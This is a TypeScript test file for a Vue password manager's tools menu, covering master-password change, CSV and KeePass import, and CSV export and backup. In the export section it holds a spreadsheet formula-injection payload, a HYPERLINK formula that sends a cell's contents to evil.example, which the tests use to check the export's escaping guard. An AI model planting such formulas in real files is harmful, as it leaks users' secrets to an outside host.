import * as icons from '@element-plus/icons-vue'
import { flushPromises, mount, type VueWrapper } from '@vue/test-utils'
import ElementPlus, { ElMessage, ElMessageBox } from 'element-plus'
import { getActivePinia } from 'pinia'
import { afterEach, describe, expect, it, vi } from 'vitest'
import { FakeNative } from '../../testing/fakeNative'
import { fail, ok } from '../../testing/relayDouble'
import { PASSWORD, SALT, useVaultHarness } from '../../testing/vaultHarness'
import { PADDED_CALL_MIN_LENGTH } from '../../bridge/bridge'
import { createMainState, mainStateKey } from '../../features/common/mainState'
import ToolsMenu from './ToolsMenu.vue'

const STORED =
  '{"title":"Bank","username":"alice","password":"p1","notes":"","id":"e1","createdAt":1,"updatedAt":2}'
const DOCUMENT = `{"entries":[${STORED}],"servers":[],"passwordGroups":[],"serverGroups":[]}`
const CHROME_CSV = 'name,url,username,password,note\nBank,https://bank.example,alice,p1,\nMail,https://mail.example,bob,p2,hi\n'
const NEW_PASSWORD = 'Better-Passw0rd'

afterEach(() => {
  vi.restoreAllMocks()
  document.body.innerHTML = ''
})

interface Tools {
  wrapper: VueWrapper
  toasts: string[]
  run(command: string): Promise<void>
  find(selector: string): HTMLElement | null
  text(selector: string): string
  type(selector: string, value: string): Promise<void>
  click(dialogClass: string, label: string): Promise<void>
}

async function mountTools(h: ReturnType<typeof useVaultHarness>, document_ = DOCUMENT): Promise<Tools> {
  await h.open(document_)
  const toasts: string[] = []
  for (const kind of ['success', 'error'] as const) {
    vi.spyOn(ElMessage, kind).mockImplementation((options) => {
      toasts.push(String(options))
      return { close: () => {} }
    })
  }
  const wrapper = mount(ToolsMenu, {
    attachTo: document.body,
    global: {
      plugins: [getActivePinia()!, ElementPlus],
      components: icons,
      provide: { [mainStateKey as symbol]: createMainState() },
    },
  })
  const find = (selector: string) => document.querySelector<HTMLElement>(selector)
  return {
    wrapper,
    toasts,
    find,
    text: (selector) => find(selector)?.textContent?.trim() ?? '',
    async run(command) {
      wrapper.findComponent({ name: 'ElDropdown' }).vm.$emit('command', command)
      await flushPromises()
    },
    async type(selector, value) {
      const input = find(selector) as HTMLInputElement
      input.value = value
      input.dispatchEvent(new Event('input'))
      input.dispatchEvent(new Event('blur'))
      await flushPromises()
    },
    async click(dialogClass, label) {
      const button = [...document.querySelectorAll<HTMLButtonElement>(`.${dialogClass} button`)].find(
        (node) => node.textContent?.trim() === label,
      )
      if (!button) throw new Error(`no button ${label}`)
      button.click()
      await flushPromises()
    },
  }
}

describe('the tools menu', () => {
  const h = useVaultHarness()

  it('offers import, both exports and, each below a divider, the trash with the health report and the change of the master password with the connected browsers and the settings', async () => {
    const tools = await mountTools(h)
    expect(tools.wrapper.find('.tools-button').text()).toBe('更多')
    expect(document.querySelectorAll('.el-dropdown-menu__item')).toHaveLength(0)
    await tools.wrapper.find('.tools-button').trigger('click')
    await vi.waitFor(() => expect(document.querySelectorAll('.el-dropdown-menu__item')).toHaveLength(8))
    const items = [...document.querySelectorAll('.el-dropdown-menu__item')]
    expect(items.map((item) => item.textContent?.trim())).toEqual([
      '导入…',
      '导出…',
      '导出加密备份',
      '回收站',
      '密码健康',
      '修改主密码',
      '已连接的浏览器',
      '设置',
    ])
    expect(items[3]!.previousElementSibling?.className).toContain('el-dropdown-menu__item--divided')
    expect(items[5]!.previousElementSibling?.className).toContain('el-dropdown-menu__item--divided')
  })
})

describe('changing the master password', () => {
  const h = useVaultHarness()

  async function fillDialog(tools: Tools, current: string, next = NEW_PASSWORD, again = next) {
    await tools.run('change-password')
    await tools.type('.change-password-dialog .current-password input', current)
    await tools.type('.change-password-dialog .new-password input', next)
    await tools.type('.change-password-dialog .confirm-password input', again)
    await tools.click('change-password-dialog', '确定')
  }

  it('switches to the new password and says so', async () => {
    const tools = await mountTools(h)
    await fillDialog(tools, PASSWORD)
    expect(tools.toasts).toEqual(['主密码已修改'])
    h.store.lockVault()
    await h.store.unlockVault(NEW_PASSWORD)
  })

  it.each([
    ['a wrong current password', 'wrong', () => {}, '当前密码错误'],
    ['a refused save', PASSWORD, (r: typeof h.relay) => r.on('seal_vault', fail('Permission denied (os error 13)')), '修改失败: Permission denied (os error 13)'],
  ])('reports %s and keeps the old password', async (_case, current, breakIt, toast) => {
    const tools = await mountTools(h)
    const file = h.native.file
    breakIt(h.relay)
    await fillDialog(tools, current)
    expect(tools.toasts).toEqual([toast])
    expect(h.native.file).toBe(file)
    expect(h.store.masterKey).toBe(FakeNative.keyFor(PASSWORD, SALT))
  })

  it('holds the new password to the setup rules (too short, not repeated) and shows the strength meter', async () => {
    const tools = await mountTools(h)
    await fillDialog(tools, PASSWORD, 'short', 'other')
    const items = [...document.querySelectorAll('.change-password-dialog .el-form-item')]
    expect(items.map((item) => item.classList.contains('is-error'))).toEqual([false, true, true])
    expect(tools.text('.change-password-dialog .strength-text')).toBe('弱')
    expect(h.relay.calls).toEqual([])
  })
})

describe('importing a file', () => {
  const h = useVaultHarness()

  async function choose(tools: Tools, content: string | File) {
    const input = tools.wrapper.find('input.import-file').element as HTMLInputElement
    const file = typeof content === 'string' ? new File([content], 'passwords.csv') : content
    Object.defineProperty(input, 'files', { value: [file], configurable: true })
    input.dispatchEvent(new Event('change'))
    await flushPromises()
    await new Promise((resolve) => setTimeout(resolve))
    await flushPromises()
  }

  it('shows what will happen, then adds the entries with one save', async () => {
    const tools = await mountTools(h)
    await choose(tools, CHROME_CSV)
    expect(tools.text('.import-dialog .import-count')).toBe('将导入 1 条密码')
    expect(tools.text('.import-dialog .import-encoding')).toBe('编码：UTF-8')
    expect(tools.text('.import-dialog .import-skipped')).toContain('与已有条目重复（标题、用户名和密码都相同）：1 行')
    expect(h.relay.calls).toEqual([])
    await tools.click('import-dialog', '导入')
    expect(h.relay.names()).toEqual(['seal_vault'])
    expect(JSON.parse(h.native.storedDocument()).entries.map((e: { title: string }) => e.title)).toEqual(['Bank', 'Mail'])
    expect(tools.toasts).toEqual(['已导入 1 条密码'])
  })

  it('counts the entries with two-step codes in the preview and imports their codes', async () => {
    const tools = await mountTools(h)
    const uri = 'otpauth://totp/Git?secret=JBSWY3DPEHPK3PXP'
    await choose(
      tools,
      `"Group","Title","Username","Password","URL","Notes","TOTP"\n"Root","Git","me","p","","","${uri}"\n"Root","Plain","me","p","","",""\n`,
    )
    expect(tools.text('.import-dialog .import-codes')).toBe('其中 1 条带两步验证码')
    await tools.click('import-dialog', '导入')
    const stored = JSON.parse(h.native.storedDocument()).entries as Record<string, unknown>[]
    expect(stored.find((e) => e.title === 'Git')!.otp).toBe(uri)
    expect(stored.find((e) => e.title === 'Plain')).not.toHaveProperty('otp')
  })

  it('says plainly when the file is not a known format, and changes nothing', async () => {
    const tools = await mountTools(h)
    await choose(tools, 'just,some,columns\n1,2,3\n')
    expect(tools.toasts).toEqual(['无法识别的文件格式'])
    expect(tools.find('.import-dialog')).toBeNull()
  })

  it('reads a file a Chinese spreadsheet program saved in GB18030 and says so', async () => {
    const tools = await mountTools(h)
    const ascii = (text: string) => [...new TextEncoder().encode(text)]
    // 网站 CDF8 D5BE, 张三 D5C5 C8FD, 密码 C3DC C2EB
    const content = Uint8Array.from([
      ...ascii('name,url,username,password,note\r\n'),
      ...[0xcd, 0xf8, 0xd5, 0xbe, ...ascii(',https://site.example,'), 0xd5, 0xc5, 0xc8, 0xfd],
      ...[...ascii(','), 0xc3, 0xdc, 0xc2, 0xeb, ...ascii('1,\r\n')],
    ])
    await choose(tools, new File([content], '导出.csv'))
    expect(tools.text('.import-dialog .import-encoding')).toBe('编码：GB18030')
    expect(samples()).toEqual(['平台：网站', '账户：张三', '密码：密码1'])
    await tools.click('import-dialog', '按此编码导入')
    const stored = JSON.parse(h.native.storedDocument()).entries.at(-1)
    expect([stored.title, stored.username, stored.password]).toEqual(['网站', '张三', '密码1'])
  })

  const samples = () => [...document.querySelectorAll('.import-dialog .import-samples li')].map((li) => li.textContent?.trim())
  const buttons = () => [...document.querySelectorAll('.import-dialog .el-dialog__footer button')].map((b) => b.textContent?.trim())
  async function chooseEncoding(name: string) {
    document.querySelector<HTMLInputElement>(`.import-encoding-choice input[value="${name}"]`)!.click()
    await flushPromises()
    await new Promise((resolve) => setTimeout(resolve))
    await flushPromises()
  }

  it('shows a Latin-1 file as it would be imported in the likelier encoding and imports it only once that encoding is confirmed', async () => {
    const tools = await mountTools(h)
    const latin1 = (text: string) => [...text].map((c) => c.charCodeAt(0))
    const content = Uint8Array.from(latin1('name,url,username,password,note\r\nMail,https://mail.example,müller,Pässwort1,Straße\r\n'))
    await choose(tools, new File([content], 'latin1.csv'))
    expect(tools.text('.import-dialog .import-encoding')).toBe('编码：Windows-1252 (Latin-1)')
    expect(samples()).toEqual(['账户：müller', '密码：Pässwort1', '备注：Straße'])
    expect(buttons()).toEqual(['取消', '按此编码导入'])

    // The other reading is there to compare, and what is confirmed is what is shown.
    await chooseEncoding('GB18030')
    expect(tools.text('.import-dialog .import-encoding')).toBe('编码：GB18030')
    expect(samples()).toEqual(['账户：m黮ler', '密码：P鋝swort1', '备注：Stra遝'])
    await chooseEncoding('Windows-1252')
    expect(samples()).toEqual(['账户：müller', '密码：Pässwort1', '备注：Straße'])
    expect(h.relay.calls).toEqual([])

    await tools.click('import-dialog', '按此编码导入')
    const stored = JSON.parse(h.native.storedDocument()).entries.at(-1)
    expect([stored.username, stored.password, stored.notes]).toEqual(['müller', 'Pässwort1', 'Straße'])
    expect(tools.toasts).toEqual(['已导入 1 条密码'])
  })

  it('offers only the encodings that read every byte of the file', async () => {
    const tools = await mountTools(h)
    // é before a comma is no GB18030 character.
    const content = Uint8Array.from([...'name,url,username,password,note\nCaf\xe9,https://cafe.example,me,pw,\n'].map((c) => c.charCodeAt(0)))
    await choose(tools, new File([content], 'cafe.csv'))
    const disabled = (name: string) => document.querySelector<HTMLInputElement>(`.import-encoding-choice input[value="${name}"]`)!.disabled
    expect([disabled('GB18030'), disabled('Windows-1252')]).toEqual([true, false])
    expect(samples()).toEqual(['平台：Café'])
  })

  class OversizedFile extends File {
    override get size() {
      return 33 * 1024 * 1024
    }
  }

  it.each([
    ['too large', new OversizedFile([CHROME_CSV], 'passwords.csv'), '文件过大（超过 32 MiB），无法导入'],
    [
      'in neither UTF-8, GB18030 nor Windows-1252',
      new File([Uint8Array.from([0xff, 0xfe, 0x6e, 0x00])], 'passwords.csv'),
      '无法识别文件编码：请另存为 UTF-8 后再导入',
    ],
  ])('refuses a file %s with a message, and changes nothing', async (_case, file, message) => {
    const tools = await mountTools(h)
    await choose(tools, file)
    expect(tools.toasts).toEqual([message])
    expect(tools.find('.import-dialog')).toBeNull()
    expect(h.relay.calls).toEqual([])
  })

  describe('a KeePass database', () => {
    const SIGNATURE = [0x03, 0xd9, 0xa2, 0x9a, 0x67, 0xfb, 0x4b, 0xb5]
    const database = new File([Uint8Array.from([...SIGNATURE, 0x01, 0x00, 0x04, 0x00, 0xfe])], 'Passwords.kdbx')
    const keyFile = new File([Uint8Array.from([0xff, 0x00, 0x41])], 'db.keyx')
    const answer = {
      entries: [
        // The vault's own Bank entry: a duplicate.
        { title: 'Bank', username: 'alice', password: 'p1', url: '', notes: '', group: '', otp: '', history: [] },
        {
          title: 'Mail', username: 'bob', password: 'p3', url: 'https://mail.example', notes: '导入的附加字段：\n标签: work',
          group: '邮件', otp: 'otpauth://totp/Mail?secret=JBSWY3DPEHPK3PXP',
          history: [{ password: 'p2', changedAt: 1_709_528_767_000 }], createdAt: 1_704_164_645_000, updatedAt: 1_712_297_228_000,
        },
        { title: 'Forum', username: 'me', password: 'p4', url: '', notes: '', group: '', otp: '', history: [] },
      ],
      attachmentsLeftOut: 2,
    }
    const inputOfDialog = () => document.querySelector<HTMLInputElement>('.import-database-password input')!

    async function typePassword(tools: Tools, password: string) {
      await tools.type('.import-database-password input', password)
    }

    it('asks for the password, says when it is wrong, and imports only what the preview showed', async () => {
      const tools = await mountTools(h)
      h.relay.on('read_kdbx', (args) =>
        args.password === 'right' && args.keyFile === '/wBB' ? ok(answer) : fail('数据库密码错误或文件已损坏'),
      )
      await choose(tools, database)
      expect(tools.find('.import-preview')).toBeNull()
      expect(h.relay.calls).toEqual([])

      await typePassword(tools, 'wrong')
      await tools.click('import-dialog', '读取数据库')
      expect(tools.text('.import-database-error')).toBe('数据库密码错误或文件已损坏')
      expect(tools.find('.import-preview')).toBeNull()
      expect(h.relay.callsOf('read_kdbx')[0]!.args).toEqual({ data: 'A9mimmf7S7UBAAQA/g==', password: 'wrong', keyFile: null })

      await typePassword(tools, 'right')
      const keyInput = tools.find('.import-key-input') as HTMLInputElement
      Object.defineProperty(keyInput, 'files', { value: [keyFile], configurable: true })
      keyInput.dispatchEvent(new Event('change'))
      await flushPromises()
      expect(tools.text('.import-key-name')).toBe('db.keyx')
      await tools.click('import-dialog', '读取数据库')
      await vi.waitFor(() => expect(tools.find('.import-preview')).not.toBeNull())
      expect(tools.find('.import-database')).toBeNull()
      expect(tools.text('.import-dialog .import-format')).toBe('文件格式：KeePass (KDBX)')
      expect(tools.find('.import-dialog .import-encoding')).toBeNull()
      expect(tools.text('.import-dialog .import-count')).toBe('将导入 2 条密码')
      expect(tools.text('.import-dialog .import-codes')).toBe('其中 1 条带两步验证码')
      expect(tools.text('.import-dialog .import-attachments')).toBe('2 个附件未导入')
      expect(tools.text('.import-dialog .import-groups')).toBe('新建分组：邮件')
      expect(tools.text('.import-dialog .import-skipped')).toContain('与已有条目重复（标题、用户名和密码都相同）：1 条')
      expect(h.relay.names()).toEqual(['read_kdbx', 'read_kdbx'])

      await tools.click('import-dialog', '导入')
      const stored = JSON.parse(h.native.storedDocument())
      const mail = stored.entries.find((entry: { title: string }) => entry.title === 'Mail')
      expect(mail).toMatchObject({
        username: 'bob', password: 'p3', url: 'https://mail.example', group: '邮件', notes: '导入的附加字段：\n标签: work',
        otp: 'otpauth://totp/Mail?secret=JBSWY3DPEHPK3PXP', history: [{ password: 'p2', changedAt: 1_709_528_767_000 }],
        createdAt: 1_704_164_645_000, updatedAt: 1_712_297_228_000,
      })
      const forum = stored.entries.find((entry: { title: string }) => entry.title === 'Forum')
      expect(forum).not.toHaveProperty('history')
      expect(forum.createdAt).toBeGreaterThan(1_712_297_228_000)
      expect(stored.passwordGroups).toEqual(['邮件'])
      expect(tools.toasts).toEqual(['已导入 2 条密码'])
    })

    it('forgets the typed password when the dialog is closed', async () => {
      const tools = await mountTools(h)
      await choose(tools, database)
      await typePassword(tools, 'secret')
      await tools.click('import-dialog', '取消')
      await choose(tools, database)
      expect(inputOfDialog().value).toBe('')
      expect(h.relay.calls).toEqual([])
    })
  })

  it('leaves the vault as it was when the save fails', async () => {
    const tools = await mountTools(h)
    h.relay.on('seal_vault', fail('Read-only file system (os error 30)'))
    await choose(tools, CHROME_CSV)
    await tools.click('import-dialog', '导入')
    expect(tools.toasts).toEqual(['导入失败: Read-only file system (os error 30)'])
    expect(h.store.entries.map((e) => e.id)).toEqual(['e1'])
  })
})

describe('exporting', () => {
  const h = useVaultHarness()

  // The native side takes each file's bytes, or reads the vault file for a backup, then tells how
  // its save ended.
  function answerSaves(outcome: 'finished' | 'failed', reason = '') {
    const saved: { name: string; content: string }[] = []
    const take = (name: string, content: string) => {
      saved.push({ name, content })
      const detail = { file: name, outcome, reason }
      queueMicrotask(() => document.dispatchEvent(new CustomEvent('lockwren-download', { detail })))
      return ok(null)
    }
    h.relay.on('save_file', (args) => take(String(args.name), String(args.content)))
    h.relay.on('save_vault_backup', (args) => take(String(args.name), h.native.file!))
    return saved
  }

  it('warns first, then saves the entries as CSV under a dated name', async () => {
    const tools = await mountTools(h)
    const confirm = vi.spyOn(ElMessageBox, 'confirm').mockResolvedValueOnce('confirm' as never)
    const saved = answerSaves('finished')
    await tools.run('export')
    await flushPromises()
    expect(confirm.mock.calls[0]![1]).toBe('警告')
    expect(saved.map((file) => file.name)).toEqual([expect.stringMatching(/^lockwren-export-\d{4}-\d\d-\d\d\.csv$/)])
    expect(saved[0]!.content).toContain('"Root","Bank","alice","p1","",""')
    expect(tools.toasts).toEqual(['导出完成'])
    // A small file crosses padded, so that no unwiped buffer of WebKit's keeps it (saveFile.ts).
    const [call] = h.relay.callsOf('save_file')
    expect(call!.padTo).toBe(PADDED_CALL_MIN_LENGTH)
    expect(Object.keys(call!.args)).toEqual(['name', 'content'])
  })

  const RISKY = '=HYPERLINK("http://evil.example/?"&D2,"点我")'
  const RISKY_DOCUMENT = JSON.stringify({
    entries: [{ title: '@Bank', username: '-alice', password: RISKY, notes: '', id: 'e1', createdAt: 1, updatedAt: 2 }],
    servers: [{ name: '+web', ip: '10.0.0.1', domain: '', username: 'root', password: '=pw', notes: '', id: 's1', createdAt: 1, updatedAt: 2 }],
    passwordGroups: [],
    serverGroups: [],
  })

  it.each([
    {
      choice: 'left on, as it starts',
      untick: false,
      rows: [
        `"Root","'@Bank","'-alice","'=HYPERLINK(""http://evil.example/?""&D2,""点我"")","","",""`,
        `"Root","'+web","10.0.0.1","","root","'=pw","",""`,
      ],
    },
    {
      choice: 'turned off',
      untick: true,
      rows: [
        `"Root","@Bank","-alice","=HYPERLINK(""http://evil.example/?""&D2,""点我"")","","",""`,
        `"Root","+web","10.0.0.1","","root","=pw","",""`,
      ],
    },
  ])('offers 防止表格软件执行公式 in the warning; $choice, it gives both files these cells', async ({ untick, rows }) => {
    const tools = await mountTools(h, RISKY_DOCUMENT)
    const saved = answerSaves('finished')
    await tools.run('export')
    await vi.waitFor(() => expect(tools.find('.el-message-box .export-formula-guard')).not.toBeNull())
    const guard = tools.find('.el-message-box .export-formula-guard')!
    const box = guard.querySelector<HTMLInputElement>('input')!
    expect(guard.textContent?.trim()).toBe('防止表格软件执行公式')
    expect(box.checked).toBe(true)
    if (untick) {
      box.click()
      await flushPromises()
      expect(box.checked).toBe(false)
    }
    await tools.click('el-message-box', '确定')
    await vi.waitFor(() => expect(saved).toHaveLength(2))
    const written = saved.map((file) => file.content)
    expect(written.map((csv) => csv.split('\r\n')[1])).toEqual(rows)
    expect(tools.toasts).toEqual(['导出完成'])
  })

  it('writes nothing when the warning is declined', async () => {
    const tools = await mountTools(h)
    vi.spyOn(ElMessageBox, 'confirm').mockRejectedValueOnce('cancel')
    const saved = answerSaves('finished')
    await tools.run('export')
    expect(saved).toEqual([])
  })

  it.each([
    ['is saved', 'finished', '', '加密备份已保存'],
    ['could not be written', 'failed', 'Permission denied (os error 13)', '备份失败: Permission denied (os error 13)'],
  ] as const)('the backup is the vault file, which never crosses the bridge; one that %s says so', async (_, outcome, reason, toast) => {
    const tools = await mountTools(h)
    const saved = answerSaves(outcome, reason)
    await tools.run('backup')
    await flushPromises()
    expect(saved.map((file) => file.name)).toEqual([expect.stringMatching(/^lockwren-backup-\d{4}-\d\d-\d\d\.enc$/)])
    const [call] = h.relay.callsOf('save_vault_backup')
    expect(call!.args).toEqual({ name: saved[0]!.name })
    expect(h.relay.names()).not.toContain('load_vault')
    expect(h.relay.names()).not.toContain('save_file')
    expect(tools.toasts).toEqual([toast])
  })

  it('says why when the native side cannot read the vault file for the backup', async () => {
    const tools = await mountTools(h)
    h.relay.on('save_vault_backup', fail('Vault does not exist'))
    await tools.run('backup')
    await vi.waitFor(() => expect(tools.toasts).toEqual(['备份失败: Vault does not exist']))
  })

  it('says why when the native side refuses the file, and stops there', async () => {
    const tools = await mountTools(h)
    vi.spyOn(ElMessageBox, 'confirm').mockResolvedValueOnce('confirm' as never)
    h.relay.on('save_file', fail('another file is being saved'))
    await tools.run('export')
    await vi.waitFor(() => expect(tools.toasts).toEqual(['导出失败: another file is being saved']))
    expect(h.relay.names().filter((name) => name === 'save_file')).toHaveLength(1)
  })
})
